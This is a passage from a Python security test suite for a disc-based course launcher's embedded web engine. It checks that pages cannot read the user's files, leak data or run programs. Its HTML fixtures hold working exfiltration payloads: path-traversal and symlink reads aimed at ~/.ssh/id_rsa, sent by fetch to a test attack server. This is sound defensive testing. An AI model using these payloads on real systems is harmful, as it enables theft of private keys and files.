             read(climb('%2e%2e/')), read(climb('..%2f')), read(climb('.%2e/')), read('{disc}../home/.ssh/id_rsa')];
const own = read('data.txt');
fetch('{web}/report?own=' + encodeURIComponent(own) + '&got=' + encodeURIComponent(got.join('|')), {{mode: 'no-cors'}})
  .finally(() => {{ document.body.style.background = 'rgb{ready}'; }});
</script><iframe src='{secret}'></iframe><img src='{secret}'></body></html>"""


# A web frame that asks the engine to fetch a long sound ahead of playing it, and tells the server how
# far the engine got.
SOUND_PAGE = """<!DOCTYPE html><html><body style='background:#080'>
<audio preload=auto src='/long.wav'></audio><script>
const sound = document.querySelector('audio');
const tell = (what) => { const r = new XMLHttpRequest(); r.open('GET', '/sound?' + what, false); r.send(); };
sound.onerror = () => tell('error');
sound.oncanplay = () => tell('playable');
</script></body></html>"""


@scenario
def web_media_writes_nothing_to_disk(launcher):
    """A web frame's sound, fetched ahead: the engine's media player keeps what it fetches of a web
    address in a file it deletes at once and keeps open; nothing of the web is written. The disc's own
    sound, fetched ahead as well, plays and is read from the disc alone."""
    with AttackServer() as web:
        own = ("<div id=own style='position:absolute;left:0;bottom:0;width:20px;height:20px'></div>"
               '<audio preload=auto src="tone.wav" '
               "oncanplay=\"own.style.background = 'rgb(0,96,0)'\"></audio>")
        frame = web.frame("/sound.html", bordered=True)
        with Disc(launcher, {INDEX: page(own, frame), "Help/Welcome/tone.wav": tone_wav() * 20}) as disc:
            window = disc.launch()
            wait_colour(window, (0, 96, 0), x=5)
            poll(lambda: any(path.startswith("/sound?") for path in web.requests) or web.sound_sent > 8 << 20,
                 "the web frame's sound to play or fail")
            # However far the engine reads ahead, it has read this far by now.
            deadline = time.monotonic() + 2.0
            while time.monotonic() < deadline and not deleted_open_files(disc.process.pid, [disc.runtime]):
                time.sleep(0.1)
            held = deleted_open_files(disc.process.pid, [disc.runtime])
            print(f"of the web's sound the engine fetched {web.sound_sent // 1024} kB; files held open: {held}")
            check(not held, "the engine wrote media to disk: " + "; ".join(held))
            disc.unharmed("a web frame's sound")


def user_key(session):
    """The user's secret key, which no page may read."""
    secret = session.home / ".ssh" / "id_rsa"
    secret.parent.mkdir()
    secret.write_text("SECRET-KEY-TEXT\n")
    return secret


@scenario
def a_disc_page_reads_only_the_disc(launcher):
    with AttackServer() as web:
        with Disc(launcher, {"Help/Welcome/data.txt": "disc data"}) as disc:
            secret = user_key(disc)
            (disc.disc / INDEX).write_text(READING_PAGE.format(
                secret=secret.as_uri(), home=disc.home.as_uri() + "/", disc=disc.disc.as_uri() + "/",
                web=web.url, ready=READY))
            disc.launch()
            report = next(path for path in web.requests if path.startswith("/report"))
            check("own=disc data" in report, f"the disc page could not read its own file: {report}")
            check(report.endswith("got=|||||||"), f"the disc page read the user's files: {report[:300]}")
            disc.unharmed("a disc page's reading")


# A disc page that reads, by the disc's own links and by every way of writing their addresses, the
# user's key and home folder, reads its own file, font and sound, and sends all of it to the web site.
LINK_READING_PAGE = """<!DOCTYPE html><html><body style='margin:0'><script>
const read = (url) => {{ try {{ const r = new XMLHttpRequest(); r.open('GET', url, false); r.send();
                             return r.responseText; }} catch (e) {{ return ''; }} }};
const got = [read('k'), read('%6B'), read('K'), read('./k'), read('{disc}Help/Welcome//k'), read('k?x'),
             read('h/.ssh/id_rsa'), read('h/notes.txt'), read('%68/notes.txt'), read('h%2fnotes.txt'),
             read('H/notes.txt'), read('a%20b/notes.txt'), read('a b/notes.txt'), read('deep/up/k'),
             read('loop/data.txt'), read('\\u00e9/notes.txt'), read('%c3%a9/notes.txt')];
const own = [read('data.txt'), read('inside'), read('here/data.txt')];
const sound = new Promise((done) => {{ const a = document.createElement('audio'); a.preload = 'auto';
  a.oncanplay = () => done('playable'); a.onerror = () => done('error'); a.src = 'tone.wav'; }});
const font = new FontFace('disc', 'url(font.ttf)').load().then(() => 'loaded', () => 'failed');
Promise.all([sound, font]).then(([played, loaded]) =>
  fetch('{web}/report?own=' + encodeURIComponent(own.join('|')) + '&media=' + played + '&font=' + loaded +
        '&got=' + encodeURIComponent(got.join('|')), {{mode: 'no-cors'}}))
  .finally(() => {{ document.body.style.background = 'rgb{ready}'; }});
</script><iframe src='k'></iframe><img src='h/notes.txt'></body></html>"""


@scenario
def links_below_the_disc_lead_nowhere_outside_it(launcher):
    """A disc image may hold links: to the user's key, to the home folder, to a folder that leads
    back up; none is read, however the page writes the address, and nothing of them reaches the web.
    The disc's own files, its links that stay inside it, its font and its sound load."""
    font = Path("/usr/share/fonts/truetype/dejavu/DejaVuSans.ttf").read_bytes()
    with AttackServer() as web:
        with Disc(launcher, {"Help/Welcome/data.txt": "disc data", "Help/Welcome/tone.wav": tone_wav(),
                                "Help/Welcome/font.ttf": font, "Help/Welcome/stuff/data.txt": "disc data"}) as disc:
            secret = user_key(disc)
            (disc.home / "notes.txt").write_text("HOME-NOTES\n")
            own = disc.disc / "Help" / "Welcome"
            (own / "k").symlink_to(secret)
            (own / "h").symlink_to(disc.home)
            (own / "a b").symlink_to(disc.home)
            (own / "\u00e9").symlink_to(disc.home)
            (own / "inside").symlink_to("data.txt")
            (own / "here").symlink_to("stuff")
            (own / "loop").symlink_to(".")
            (own / "deep").mkdir()
            (own / "deep" / "up").symlink_to("..")
            (disc.disc / INDEX).write_text(LINK_READING_PAGE.format(
                disc=disc.disc.as_uri() + "/", web=web.url, ready=READY))
            disc.launch()
            report = next(path for path in web.requests if path.startswith("/report"))
            check("own=disc data|disc data|disc data&" in report,
                  f"the disc page could not read its own files: {report}")
            check("media=playable" in report and "font=loaded" in report, f"the disc's sound or font failed: {report}")
            check(report.endswith("got=" + "|" * 16), f"the disc page read the user's files: {report[:400]}")
            sent = [path for path in web.requests if "SECRET" in path or "HOME-NOTES" in path]
            check(not sent, f"the user's files reached the web: {sent}")
            disc.unharmed("a disc page's reading")


@scenario
def style_sheets_that_are_no_regular_file_let_the_page_paint(launcher):
    """A pipe and a link to an endless device as the page's style sheets: the engine would wait on the
    one and read the other without end; neither is served, and the page paints."""
    sheets = "".join(f"<link rel=stylesheet href='{name}'>" for name in ("pipe.css", "zero.css", "linked-pipe.css"))
    with Disc(launcher, {INDEX: page(sheets)}) as disc:
        own = disc.disc / "Help" / "Welcome"
        os.mkfifo(own / "pipe.css")
        (own / "zero.css").symlink_to("/dev/zero")
        (own / "pipe-link").symlink_to("pipe.css")
        (own / "linked-pipe.css").symlink_to("pipe-link")
        disc.launch()
        disc.unharmed("style sheets that are no regular file")


# Paints whether the page-command bridge came into it: its functions exist in the page's window.
BRIDGE_PROBE = ("<!DOCTYPE html><html><body style='margin:0'><script>document.body.style.background = "
                "typeof window.ts_doit === 'function' ? 'rgb(200,0,0)' : 'rgb(0,0,200)';</script></body></html>")


@scenario
def a_star_in_the_disc_folder_name_names_that_folder_alone(launcher):
    """The bridge goes into the pages below the disc folder, whose name the engine's allow list would
    read as a pattern; a folder beside it whose name the pattern would match gets none."""
    with Disc(launcher, {}) as disc:
        starred = disc.root / "disc*"
        disc.disc.rename(starred)
        disc.disc = starred
        neighbour = disc.root / "disc-next" / "page.html"
        neighbour.parent.mkdir()
        neighbour.write_text(BRIDGE_PROBE)
        (disc.disc / INDEX).parent.mkdir(parents=True)
        (disc.disc / INDEX).write_text(page(LESSON, grid_link(1, "next", neighbour.as_uri())))
        window = disc.launch()
        disc.lesson_plays("the disc's own page")
        # A disc page shows no file beside the disc; were it shown, it would get no bridge.
        click(window, *link_centre(1))
        stays_running(disc.process, 1.0)
        check(pixel(window, 10, 10) != (200, 0, 0), "the bridge came into a page beside the disc folder")
        disc.nothing_started("a page beside the disc folder", allowed=("player",))


def env_stub(marker):
    """A program that writes its environment, NUL-separated, to `marker`."""
    return f"#!/bin/sh\nenv -0 > '{marker}.tmp' && mv '{marker}.tmp' '{marker}'\n"


def environment_of(marker):
    poll(marker.exists, f"{marker.name} to be written")
    pairs = [entry.partition("=") for entry in marker.read_bytes().decode().split("\0") if entry]
    return {name: value for name, _, value in pairs}


ENGINE_SETTINGS = ("MESA_SHADER_CACHE_DISABLE", "GST_REGISTRY_1_0", "ORC_CODE", "GST_PLUGIN_FEATURE_RANK",
                   "PULSE_SERVER")


@scenario
def started_programs_get_the_users_environment(launcher):
    cases = [
        # the user's own values of the variables the launcher sets for its engine (None: not set)
        {name: None for name in ENGINE_SETTINGS},
        {"GST_PLUGIN_FEATURE_RANK": "pulsesink:MAX", "ORC_CODE": "debug", "MESA_SHADER_CACHE_DISABLE": None,
         "GST_REGISTRY_1_0": None, "PULSE_SERVER": "unix:/elsewhere"},
    ]
    for own in cases:
        body = page(grid_link(0, "licence", "javascript:ts_doit('VIEW_EULA')"),
                    grid_link(1, "install", "javascript:ts_doit('INSTALL_APP')"))
        with Session(launcher, {INDEX: body}) as session:
            installer = session.disc / "Install" / "Install.exe"
            installer.parent.mkdir()
            installer.write_text(env_stub(session.marker("installer")))
            installer.chmod(0o755)
            (session.disc / "eula.rtf").write_text("{\\rtf1 Licence}\n")
            register_handlers(session, session.root / "data")
            (session.root / "licence.sh").write_text(env_stub(session.marker("licence")))
            session.env["WELCOME_USER_SETTING"] = "kept as it was"
            for name, value in own.items():
                if value is None:
                    session.env.pop(name, None)
                else:
                    session.env[name] = value
            process = session.start()
            window = wait_ready(session)
            for index, marker in ((0, "licence"), (1, "installer")):
                click(window, *link_centre(index))
                seen = environment_of(session.marker(marker))
                for name in (*ENGINE_SETTINGS, "WELCOME_USER_SETTING"):
                    check(seen.get(name) == session.env.get(name),
                          f"the {marker} got {name}={seen.get(name)!r}, the user has {session.env.get(name)!r}")
            wait_exit(process)
        print("passed:", ", ".join(f"{name}={value}" for name, value in own.items()))


@scenario
def nothing_runs_through_a_shell(launcher):
    body = page(grid_link(0, "lesson", "javascript:tsShowYouTube('intro')"),
                grid_link(1, "licence", "javascript:ts_doit('VIEW_EULA')"))
    with Session(launcher, {INDEX: body}) as session:
        ran = session.marker("ran-through-a-shell")
        # A player that is no program (a Windows program on a disc mounted with every file executable)
        # and a licence that starts like a script: neither may run.
        for relative in ("Coursetta.exe", "eula.rtf"):
            path = session.disc / relative
            path.write_text(("#!/bin/sh\n" if relative == "eula.rtf" else "") + f"touch '{ran}.{relative}'\n")
            path.chmod(0o755)
        register_handlers(session, session.root / "data")
        process = session.start()
        window = wait_ready(session)
        click(window, *link_centre(0))
        # A player that is no Linux program is no player to the Linux launcher, and it says so.
        key(wait_window("^Error$"), "Return")
        poll(lambda: not windows("^Error$"), "the error box to close")
        click(window, *link_centre(1))
        # The licence goes to its viewer; by then the player's turn has long been decided.
        check(read_words(session.marker("licence"))[1:] == [str(session.disc / "eula.rtf")],
              f"the viewer got {session.marker('licence').read_text()!r}")
        stays_running(process, 0.5)
        started = sorted(p.name for p in session.markers.iterdir() if p.name.startswith(ran.name))
        check(not started, f"ran through a shell: {started}")


@scenario
def a_command_queued_behind_an_installer_does_nothing(launcher):
    queue = ("<button style='position:absolute;left:10px;top:10px;width:180px;height:60px' onclick=\""
             "ts_doit('INSTALL_APP'); ts_doit('INSTALL_EXTRA'); tsShowYouTube('after'); "
             "ts_weblink('https://example.com/after')\">go</button>")
    with Disc(launcher, {INDEX: page(queue)}) as disc:
        click(disc.launch(ONLINE), *link_centre(0))
        read_words(disc.stubs["installer"])
        wait_exit(disc.process, "the launcher to close after starting the installer")
        disc.nothing_started("a command behind the installer", allowed=("installer",))


if __name__ == "__main__":
    sys.exit(scenarios.main())
